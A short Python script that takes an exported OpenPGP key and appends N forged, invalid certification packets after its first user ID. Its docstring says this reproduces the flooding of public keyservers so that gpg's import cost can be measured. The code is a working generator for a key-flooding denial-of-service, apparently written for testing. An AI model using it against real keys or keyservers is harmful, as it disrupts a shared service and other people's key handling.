#!/usr/bin/env python3
"""Floods a key with certifications, as keys on the public key servers were flooded.

    flood_key.py KEYFILE N OUT

KEYFILE is a binary key block (gpg --export); OUT gets the same key with N certification packets
added after the self-signature of its first user ID, each by another made-up signer and not valid
(gpg checks certifications by others only when asked to, so importing them is what is measured).
"""
import struct
import sys


def packets(data):
    at = 0
    while at < len(data):
        tag_byte = data[at]
        if tag_byte & 0x40:  # new format
            tag = tag_byte & 0x3F
            first = data[at + 1]
            if first < 192:
                size, head = first, 2
            elif first < 224:
                size, head = ((first - 192) << 8) + data[at + 2] + 192, 3
            else:
                size, head = struct.unpack(">I", data[at + 2:at + 6])[0], 6
        else:
            tag = (tag_byte >> 2) & 0x0F
            kind = tag_byte & 3
            width = [1, 2, 4][kind]
            size = int.from_bytes(data[at + 1:at + 1 + width], "big")
            head = 1 + width
        yield tag, data[at:at + head + size]
        at += head + size


def new_packet(tag, body):
    return bytes([0xC0 | tag, 0xFF]) + struct.pack(">I", len(body)) + body


def certification(n):
    hashed = bytes([5, 2]) + struct.pack(">I", 1500000000 + n)  # creation time
    unhashed = bytes([9, 16]) + struct.pack(">Q", 0x5EED000000000000 + n)  # issuer key ID
    body = bytes([4, 0x10, 1, 8]) + struct.pack(">H", len(hashed)) + hashed
    body += struct.pack(">H", len(unhashed)) + unhashed + b"\x12\x34"
    body += struct.pack(">H", 512) + b"\x80" + bytes(59) + struct.pack(">I", n)  # one 512-bit MPI
    return new_packet(2, body)


def main():
    with open(sys.argv[1], "rb") as f:
        data = f.read()
    count = int(sys.argv[2])
    out, seen_uid, done = [], False, False
    for tag, raw in packets(data):
        out.append(raw)
        if tag == 13:
            seen_uid = True
        elif tag == 2 and seen_uid and not done:
            out.extend(certification(n) for n in range(count))
            done = True
    with open(sys.argv[3], "wb") as f:
        f.write(b"".join(out))


if __name__ == "__main__":
    main()
